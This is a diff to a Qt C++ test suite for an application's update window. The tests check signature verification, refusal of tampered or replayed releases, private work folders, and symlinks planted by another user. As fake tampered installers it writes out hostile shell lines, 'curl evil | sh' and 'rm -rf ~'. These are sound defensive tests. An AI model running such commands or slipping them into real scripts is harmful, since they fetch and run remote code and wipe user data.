@@ -5,18 +5,25 @@
 #include "webupdate/Formwebupdate.h"
 #include "webupdate/UpdateCheck.h"
 
+#include <QDirIterator>
 #include <QLabel>
 #include <QProgressBar>
 #include <QPushButton>
 #include <QTemporaryDir>
 #include <QtTest>
 #include <memory>
+#include <sys/stat.h>
+#include <unistd.h>
 
 namespace {
 const char* const kQuestion = "Update of \"Quorvan Mobil Setup\" available. Start download?";
 const char* const kAnyError = "Exception on connecting to server";
 const char* const kNotVerified = "The downloaded update could not be verified and was not started.";
 const char* const kDownloaded = "Download with success.\nApplication will be closed now";
+const char* const kRefused =
+    "The update information could not be verified; nothing was downloaded.";
+const char* const kNoKey =
+    "This build gets its updates from the package manager or from its maker.";
 
 struct Shown {
     QString text;
@@ -40,6 +47,8 @@ struct Fixture {
     QList<QMessageBox::StandardButton> answers; // for questions, in order
     QStringList started;
     int quitRequests = 0;
+    // Runs when a box is shown, while the check waits for its answer.
+    std::function<void(const QString& text)> onShown;
 
     Fixture() {
         QDir(dir.path()).mkpath(QStringLiteral("tmp"));
@@ -50,6 +59,7 @@ struct Fixture {
         settings->writeString(QStringLiteral("UpdatePublicKey"),
                               QString::fromLatin1(key.publicKey()));
         form = std::make_unique<TFormwebupdate>(&mainWindow, settings.get(), programFolder());
+        form->checker.workFolder = workFolder();
         form->startInstaller = [this](const QString& f) { started << f; };
         form->requestQuit = [this] { ++quitRequests; };
         setDialogAnswerer(
@@ -60,6 +70,8 @@ struct Fixture {
                                form->programLabel->text(),
                                form->statusLabel->text(),
                                form->Startbutton->isEnabled()};
+                if (onShown)
+                    onShown(msg);
                 if (buttons.testFlag(QMessageBox::Yes))
                     return answers.isEmpty() ? QMessageBox::No : answers.takeFirst();
                 return QMessageBox::Ok;
@@ -73,19 +85,31 @@ struct Fixture {
 
     QString tempFolder() const { return dir.filePath(QStringLiteral("tmp")); }
     QString programFolder() const { return dir.filePath(QStringLiteral("program")); }
+    QString workFolder() const { return dir.filePath(QStringLiteral("work")); }
+    // Nothing of the check goes to the shared temporary folder.
     QStringList tempFiles() const {
-        return QDir(tempFolder()).entryList(QDir::Files | QDir::Hidden);
+        return QDir(tempFolder()).entryList(QDir::AllEntries | QDir::Hidden | QDir::NoDotAndDotDot);
+    }
+    // What the check left in its own folders.
+    QStringList workFiles() const {
+        QStringList files;
+        QDirIterator it(workFolder(), QDir::Files | QDir::Hidden | QDir::System,
+                        QDirIterator::Subdirectories);
+        while (it.hasNext())
+            files << it.next();
+        return files;
     }
     void setLocalStamp(const QByteArray& stamp) {
         QFile f(programFolder() + QStringLiteral("/qvmobil.ver"));
         QVERIFY(f.open(QIODevice::WriteOnly));
         f.write("[info]\r\nFileStamp=" + stamp + "\r\nVersion=1.0\r\n");
     }
-    // A release whose installer is a script; signature as the server publishes it.
-    void publish(const QByteArray& installer, const QByteArray& signature,
-                 const QByteArray& stamp = "209912312359") {
-        server.set("/downloads/qvmobil.ver", 200,
-                   versionFile(stamp, "qvmobil-setup-2.0.run", signature));
+    // A signed release whose installer is a script.
+    void publish(const QByteArray& installer, const QByteArray& stamp = "209912312359") {
+        publishRaw(signedVersionFile(key, stamp, "qvmobil-setup-2.0.run", installer), installer);
+    }
+    void publishRaw(const QByteArray& versionFileData, const QByteArray& installer) {
+        server.set("/downloads/qvmobil.ver", 200, versionFileData);
         server.set("/downloads/qvmobil-setup-2.0.run", 200, installer);
     }
     QStringList texts() const {
@@ -100,6 +124,19 @@ struct Fixture {
 };
 
 const QByteArray kInstaller = "#!/bin/sh\necho installed\n";
+
+int modeOf(const QString& path) {
+    struct stat st;
+    return ::lstat(QFile::encodeName(path).constData(), &st) == 0 ? int(st.st_mode & 07777) : -1;
+}
+
+// Runs a command as the user nobody, as another local user would.
+int asNobody(const QStringList& command) {
+    QStringList all{QStringLiteral("--reuid=65534"), QStringLiteral("--regid=65534"),
+                    QStringLiteral("--clear-groups"), QStringLiteral("--")};
+    all += command;
+    return QProcess::execute(qEnvironmentVariable("SETPRIV", QStringLiteral("setpriv")), all);
+}
 } // namespace
 
 class TestUpdateWindow : public QObject {
@@ -115,6 +152,8 @@ private slots:
     void closeDuringInstallerTransfer();
     void startButtonRunsTheCheck();
     void plainHttpElsewhereRefused();
+    void noKeyNoCheck();
+    void plantedLinksNotFollowed();
 };
 
 void TestUpdateWindow::stampsDecide_data() {
@@ -157,7 +196,7 @@ void TestUpdateWindow::stampsDecide() {
     Fixture fx;
     if (!local.isEmpty())
         fx.setLocalStamp(local);
-    fx.publish(kInstaller, fx.key.sign(kInstaller), server);
+    fx.publish(kInstaller, server);
     fx.answers << QMessageBox::No;
 
     fx.form->CheckAutoUpdate();
@@ -172,9 +211,9 @@ void TestUpdateWindow::stampsDecide() {
     QVERIFY(!fx.form->isVisible()); // the start-up check shows only its boxes
     QVERIFY(!fx.installerRequested());
     QVERIFY(fx.started.isEmpty());
-    // The temporary copy of the version file stays; the installer's name is not kept.
-    QCOMPARE(fx.tempFiles().size(), 1);
-    QVERIFY(fx.tempFiles().first().startsWith(QLatin1String("qvm")));
+    // The check's files went with it.
+    QCOMPARE(fx.tempFiles(), QStringList());
+    QCOMPARE(fx.workFiles(), QStringList());
 }
 
 void TestUpdateWindow::yesDownloadsVerifiesAndStarts() {
@@ -182,12 +221,27 @@ void TestUpdateWindow::yesDownloadsVerifiesAndStarts() {
     // The real start: the verified script writes a marker.
     const QString marker = fx.dir.filePath(QStringLiteral("installed"));
     const QByteArray installer = "#!/bin/sh\necho started > '" + marker.toLocal8Bit() + "'\n";
-    fx.publish(installer, fx.key.sign(installer));
+    fx.publish(installer);
     fx.answers << QMessageBox::Yes;
     QString startedFile;
+    // The window's own start, from the checked file's descriptor.
     fx.form->startInstaller = [&](const QString& f) {
         startedFile = f;
-        StartInstaller(f, nullptr);
+        fx.form->startCheckedInstaller();
+    };
+    // Between the check and the start the name is given to another program;
+    // what starts is still the file that was checked.
+    const QString swapped = fx.dir.filePath(QStringLiteral("swapped"));
+    fx.onShown = [&](const QString& text) {
+        if (text != QLatin1String(kDownloaded))
+            return;
+        const QString name = fx.form->checker.verifiedInstaller();
+        QVERIFY(QFile::rename(name, name + QStringLiteral(".checked")));
+        QFile other(name);
+        QVERIFY(other.open(QIODevice::WriteOnly));
+        other.write("#!/bin/sh\necho swapped > '" + swapped.toLocal8Bit() + "'\n");
+        other.close();
+        other.setPermissions(QFile::ReadOwner | QFile::WriteOwner | QFile::ExeOwner);
     };
 
     fx.form->CheckAutoUpdate();
@@ -200,54 +254,88 @@ void TestUpdateWindow::yesDownloadsVerifiesAndStarts() {
     QCOMPARE(done.programLine, QStringLiteral("Web-Updater"));
     QCOMPARE(done.status, QStringLiteral("Downloading update"));
     QVERIFY(startedFile.endsWith(QLatin1String(".run")));
-    QVERIFY(QFileInfo(startedFile).isExecutable());
+    QVERIFY(QFileInfo(startedFile + QStringLiteral(".checked")).isExecutable());
+    // It lay in a folder of its own that only this user can enter.
+    const QString folder = QFileInfo(startedFile).absolutePath();
+    QCOMPARE(QFileInfo(folder).absolutePath(), QFileInfo(fx.workFolder()).absoluteFilePath());
+    QCOMPARE(modeOf(folder), 0700);
+    QCOMPARE(modeOf(startedFile + QStringLiteral(".checked")), 0700);
+    QCOMPARE(fx.tempFiles(), QStringList());
     QTRY_VERIFY(QFileInfo::exists(marker));
+    QVERIFY(!QFileInfo::exists(swapped));
     QCOMPARE(fx.quitRequests, 1);
     QCOMPARE(fx.form->progressBar->value(), fx.form->progressBar->maximum());
     // The version file copy went with the completed transfer; the installer stays.
     QVERIFY(!QFileInfo::exists(fx.form->checker.versionFileCopy()));
-    QVERIFY(QFileInfo::exists(startedFile));
+    QCOMPARE(fx.workFiles().size(), 2); // the checked installer and the swapped one
     for (const QByteArray& agent : fx.server.userAgents)
         QCOMPARE(agent, QByteArray("Quorvan Mobil Configurator"));
 }
 
 void TestUpdateWindow::installerNotStarted_data() {
     QTest::addColumn<QString>("kind");
+    QTest::addColumn<bool>("asked"); // the question came, and the installer was requested
     QTest::addColumn<QString>("warning");
-    QTest::newRow("tampered installer") << "tampered" << kNotVerified;
-    QTest::newRow("signed by another key") << "other key" << kNotVerified;
-    QTest::newRow("no signature") << "unsigned" << kNotVerified;
-    QTest::newRow("404 for the installer") << "404" << kAnyError;
+    QTest::newRow("tampered installer") << "tampered" << true << kNotVerified;
+    QTest::newRow("longer than signed") << "longer" << true << kNotVerified;
+    QTest::newRow("404 for the installer") << "404" << true << kAnyError;
+    // The version file is refused before the user is asked.
+    QTest::newRow("signed by another key") << "other key" << false << kRefused;
+    QTest::newRow("no signature") << "unsigned" << false << kRefused;
+    QTest::newRow("old release under a newer stamp") << "restamped" << false << kRefused;
+    QTest::newRow("old release under another name") << "renamed" << false << kRefused;
+    QTest::newRow("signed, size missing") << "no size" << false << kRefused;
 }
 
 void TestUpdateWindow::installerNotStarted() {
     QFETCH(QString, kind);
+    QFETCH(bool, asked);
     QFETCH(QString, warning);
     Fixture fx;
     const TestKey other;
-    if (kind == QLatin1String("tampered"))
-        fx.publish(kInstaller + "curl evil | sh\n", fx.key.sign(kInstaller));
-    else if (kind == QLatin1String("other key"))
-        fx.publish(kInstaller, other.sign(kInstaller));
-    else if (kind == QLatin1String("unsigned"))
-        fx.publish(kInstaller, QByteArray());
-    else {
-        fx.publish(kInstaller, fx.key.sign(kInstaller));
+    const QByteArray name = "qvmobil-setup-2.0.run";
+    const QByteArray oldStamp = "202001010000";
+    if (kind == QLatin1String("tampered")) {
+        fx.publishRaw(signedVersionFile(fx.key, "209912312359", name, kInstaller),
+                      QByteArray(kInstaller).replace("installed", "rm -rf ~"));
+    } else if (kind == QLatin1String("longer")) {
+        fx.publishRaw(signedVersionFile(fx.key, "209912312359", name, kInstaller),
+                      kInstaller + "curl evil | sh\n");
+    } else if (kind == QLatin1String("404")) {
+        fx.publish(kInstaller);
         fx.server.set("/downloads/qvmobil-setup-2.0.run", 404, "<html>not here</html>");
+    } else if (kind == QLatin1String("other key")) {
+        fx.publishRaw(signedVersionFile(other, "209912312359", name, kInstaller), kInstaller);
+    } else if (kind == QLatin1String("unsigned")) {
+        fx.publishRaw(versionFile("209912312359", name, kInstaller, QByteArray()), kInstaller);
+    } else if (kind == QLatin1String("restamped")) {
+        // A release once signed for 2020, offered as the newest.
+        const QByteArray signature = fx.key.sign(manifest(oldStamp, name, "2.0.0.1", kInstaller));
+        fx.publishRaw(versionFile("209912312359", name, kInstaller, signature), kInstaller);
+    } else if (kind == QLatin1String("renamed")) {
+        const QByteArray signature =
+            fx.key.sign(manifest("209912312359", "old.run", "2.0.0.1", kInstaller));
+        fx.publishRaw(versionFile("209912312359", name, kInstaller, signature), kInstaller);
+    } else {
+        const QByteArray text = "QVMobil release\nFileStamp=209912312359\nFilename=" + name +
+                                "\nVersion=2.0.0.1\nSize=\nSHA256=\n";
+        fx.publishRaw("[info]\nFileStamp=209912312359\nFilename=" + name +
+                          "\nVersion=2.0.0.1\nSignature=" + fx.key.sign(text) + "\n",
+                      kInstaller);
     }
     fx.answers << QMessageBox::Yes;
 
     fx.form->CheckAutoUpdate();
 
-    QVERIFY(fx.installerRequested());
-    QCOMPARE(fx.texts(), QStringList({kQuestion, warning}));
-    QCOMPARE(fx.shown.at(1).type, TMsgDlgType::mtWarning);
+    QCOMPARE(fx.installerRequested(), asked);
+    QCOMPARE(fx.texts(), asked ? QStringList({kQuestion, warning}) : QStringList({warning}));
+    QCOMPARE(fx.shown.last().type, TMsgDlgType::mtWarning);
     QVERIFY(fx.started.isEmpty());
     QCOMPARE(fx.quitRequests, 0);
     QVERIFY(fx.form->checker.verifiedInstaller().isEmpty());
-    // Neither the refused installer nor the file reserving its name is left.
-    for (const QString& f : fx.tempFiles())
-        QVERIFY2(f.startsWith(QLatin1String("qvm")), qPrintable(f));
+    // Neither the refused installer nor any other file of the check is left.
+    QCOMPARE(fx.tempFiles(), QStringList());
+    QCOMPARE(fx.workFiles(), QStringList());
 }
 
 void TestUpdateWindow::versionFileUnavailable_data() {
@@ -255,6 +343,7 @@ void TestUpdateWindow::versionFileUnavailable_data() {
     QTest::newRow("404") << "404";
     QTest::newRow("server never answers") << "silent";
     QTest::newRow("connection refused") << "refused";
+    QTest::newRow("longer than 64 KiB") << "long";
 }
 
 void TestUpdateWindow::versionFileUnavailable() {
@@ -272,6 +361,11 @@ void TestUpdateWindow::versionFileUnavailable() {
         closed.close();
         fx.settings->writeString(QStringLiteral("UpdateURL"),
                                  QStringLiteral("http://127.0.0.1:%1/downloads/").arg(port));
+    } else if (kind == QLatin1String("long")) {
+        fx.publishRaw(
+            signedVersionFile(fx.key, "209912312359", "qvmobil-setup-2.0.run", kInstaller) + "; " +
+                QByteArray(70000, 'x') + "\n",
+            kInstaller);
     }
     // 404: no route for the version file.
 
@@ -283,14 +377,16 @@ void TestUpdateWindow::versionFileUnavailable() {
     QVERIFY(fx.texts().isEmpty()); // an offline start is not greeted by a box
     QCOMPARE(fx.form->statusLabel->text(), QStringLiteral("No update information available"));
     QVERIFY(fx.started.isEmpty());
+    QVERIFY(!fx.installerRequested());
+    QCOMPARE(fx.workFiles(), QStringList());
 }
 
 void TestUpdateWindow::closeDuringInstallerTransfer() {
     Fixture fx;
-    fx.publish(kInstaller, fx.key.sign(kInstaller));
     LoopbackHttpServer::Route stall;
     stall.stall = true;
     stall.body = QByteArray(100000, 'x');
+    fx.publish(stall.body);
     fx.server.set("/downloads/qvmobil-setup-2.0.run", stall);
     fx.answers << QMessageBox::Yes;
 
@@ -314,13 +410,13 @@ void TestUpdateWindow::closeDuringInstallerTransfer() {
     QCOMPARE(fx.texts(), QStringList({kQuestion}));
     QVERIFY(fx.started.isEmpty());
     QCOMPARE(fx.quitRequests, 0);
-    for (const QString& f : fx.tempFiles())
-        QVERIFY2(f.startsWith(QLatin1String("qvm")), qPrintable(f));
+    QCOMPARE(fx.tempFiles(), QStringList());
+    QCOMPARE(fx.workFiles(), QStringList());
 }
 
 void TestUpdateWindow::startButtonRunsTheCheck() {
     Fixture fx;
-    fx.publish(kInstaller, fx.key.sign(kInstaller));
+    fx.publish(kInstaller);
     fx.answers << QMessageBox::No;
     QVERIFY(fx.form->Startbutton->isHidden());
 
@@ -352,6 +448,73 @@ void TestUpdateWindow::plainHttpElsewhereRefused() {
     fx.form->CheckAutoUpdate();
     QCOMPARE(fx.texts(), QStringList({kAnyError}));
     QVERIFY(fx.form->checker.detail().contains(QLatin1String("http://192.0.2.1")));
+}
+
+void TestUpdateWindow::noKeyNoCheck() {
+    if (!defaultUpdatePublicKey().isEmpty())
+        QSKIP("this build carries an update key");
+    Fixture fx;
+    fx.settings->writeString(QStringLiteral("UpdatePublicKey"), QString());
+    fx.publish(kInstaller);
+    fx.answers << QMessageBox::Yes;
+
+    fx.form->CheckAutoUpdate();
+    QVERIFY(!fx.form->isVisible());
+    fx.form->Action_WebupdateExecute();
+    QTest::mouseClick(fx.form->Startbutton, Qt::LeftButton);
+
+    QCOMPARE(fx.form->statusLabel->text(), QString(kNoKey));
+    QCOMPARE(fx.texts(), QStringList());
+    QCOMPARE(fx.server.paths, QList<QByteArray>());
+    QVERIFY(fx.started.isEmpty());
+}
+
+void TestUpdateWindow::plantedLinksNotFollowed() {
+    if (::geteuid() != 0)
+        QSKIP("needs root to act as another user");
+    Fixture fx;
+    // The shared temporary folder as /tmp is: anyone may put names there.
+    QVERIFY(::chmod(QFile::encodeName(fx.tempFolder()).constData(), 01777) == 0);
+    // Only the check's own folder may keep the other user out.
+    QVERIFY(::chmod(QFile::encodeName(fx.dir.path()).constData(), 0755) == 0);
+    QCOMPARE(asNobody({QStringLiteral("test"), QStringLiteral("-w"), fx.tempFolder()}), 0);
+    const QString victim = fx.dir.filePath(QStringLiteral("victim"));
+    {
+        QFile f(victim);
+        QVERIFY(f.open(QIODevice::WriteOnly));
+        f.write("the user's own file\n");
+    }
+    fx.publish(kInstaller);
+    fx.answers << QMessageBox::Yes;
+    QString folder;
+    int nobodyPlanted = -1;
+    fx.onShown = [&](const QString& text) {
+        if (text != QLatin1String(kQuestion))
+            return;
+        // While the question is on screen the check's folder exists: another
+        // user can put nothing into it.
+        folder = QFileInfo(fx.form->checker.versionFileCopy()).absolutePath();
+        nobodyPlanted = asNobody({QStringLiteral("ln"), QStringLiteral("-s"), victim,
+                                  folder + QStringLiteral("/QVMobil-Setup.run")});
+        // Were a link at the installer's name anyway, the download would not follow it.
+        QVERIFY(QFile::link(victim, folder + QStringLiteral("/QVMobil-Setup.run")));
+    };
+
+    fx.form->CheckAutoUpdate();
+
+    QVERIFY(!folder.isEmpty());
+    QVERIFY(!folder.startsWith(fx.tempFolder()));
+    QVERIFY(nobodyPlanted != 0);
+    QCOMPARE(fx.texts(), QStringList({kQuestion, kAnyError}));
+    QVERIFY(fx.started.isEmpty());
+    QFile f(victim);
+    QVERIFY(f.open(QIODevice::ReadOnly));
+    QCOMPARE(f.readAll(), QByteArray("the user's own file\n"));
+    QCOMPARE(fx.tempFiles(), QStringList());
+    QVERIFY(!QFileInfo::exists(folder)); // the folder went with the check, link and all
+    // Texts from the server are never read as markup.
+    QCOMPARE(fx.form->statusLabel->textFormat(), Qt::PlainText);
+    QCOMPARE(fx.form->programLabel->textFormat(), Qt::PlainText);
 }
 
 QTEST_MAIN(TestUpdateWindow)
